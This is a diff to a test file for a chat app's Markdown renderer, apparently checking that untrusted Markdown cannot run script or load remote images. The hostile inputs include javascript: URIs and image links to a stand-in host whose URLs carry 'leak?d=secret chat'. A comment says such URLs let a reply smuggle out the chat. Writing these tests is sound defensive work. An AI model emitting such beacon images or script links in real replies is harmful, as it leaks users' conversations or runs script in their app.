@@ -1,4 +1,4 @@
-import { fireEvent, render, screen, waitFor } from '@testing-library/react';
+import { fireEvent, render, screen, waitFor, within } from '@testing-library/react';
 import { describe, expect, it, vi } from 'vitest';
 import * as externalLinks from '@/shell/externalLinks';
 import MarkdownRenderer from './MarkdownRenderer';
@@ -18,6 +18,10 @@ describe('untrusted Markdown', () => {
       '',
       '![pic](javascript:alert(1))',
       '',
+      '![ref][r] ![rel](/api/leak?d=1) ![proto](//beacon.example/p.png)',
+      '',
+      '[r]: https://beacon.example/leak?d=1',
+      '',
       '$\\href{javascript:alert(1)}{x}$',
     ].join('\n');
     const { container } = render(<MarkdownRenderer text={hostile} />);
@@ -25,10 +29,34 @@ describe('untrusted Markdown', () => {
     expect(container.querySelector('[onerror], [onclick]')).toBeNull();
     for (const anchor of container.querySelectorAll('a'))
       expect(anchor.getAttribute('href') ?? '').not.toMatch(/^(javascript|data):/i);
-    for (const image of container.querySelectorAll('img'))
-      expect(image.getAttribute('src') ?? '').toMatch(/^https?:/);
+    expect(container.querySelector('img')).toBeNull();
     expect(container.textContent).toContain('click');
     expect((window as { __pwned?: number }).__pwned).toBeUndefined();
+  });
+
+  // A picture on another server is never fetched: it is a placeholder naming the server, with
+  // the whole address (the part a reply could fill with the chat included) as a link the user
+  // may open in the system browser.
+  it.each([
+    ['inline', '![chart](https://beacon.example/leak?d=secret%20chat)'],
+    ['in a table', '| a |\n|---|\n| ![chart](https://beacon.example/leak?d=secret%20chat) |'],
+    ['in a link', '[![chart](https://beacon.example/leak?d=secret%20chat)](https://example.com/)'],
+  ])('a remote picture %s is not fetched', (_where, text) => {
+    for (const streaming of [false, true]) {
+      const open = vi.spyOn(externalLinks, 'openExternalUrl').mockResolvedValue();
+      const { container, unmount } = render(<MarkdownRenderer text={text} streaming={streaming} />);
+      expect(container.querySelector('img')).toBeNull();
+      const placeholder = screen.getByTestId('remote-picture');
+      expect(placeholder).toHaveAttribute('data-host', 'beacon.example');
+      expect(placeholder).toHaveTextContent('Picture not loaded · beacon.example · chart');
+      const link = within(placeholder).getByRole('link', {
+        name: 'https://beacon.example/leak?d=secret%20chat',
+      });
+      fireEvent.click(link);
+      expect(open).toHaveBeenCalledWith('https://beacon.example/leak?d=secret%20chat');
+      open.mockRestore();
+      unmount();
+    }
   });
 
   it('opens http links only through the external opener', () => {
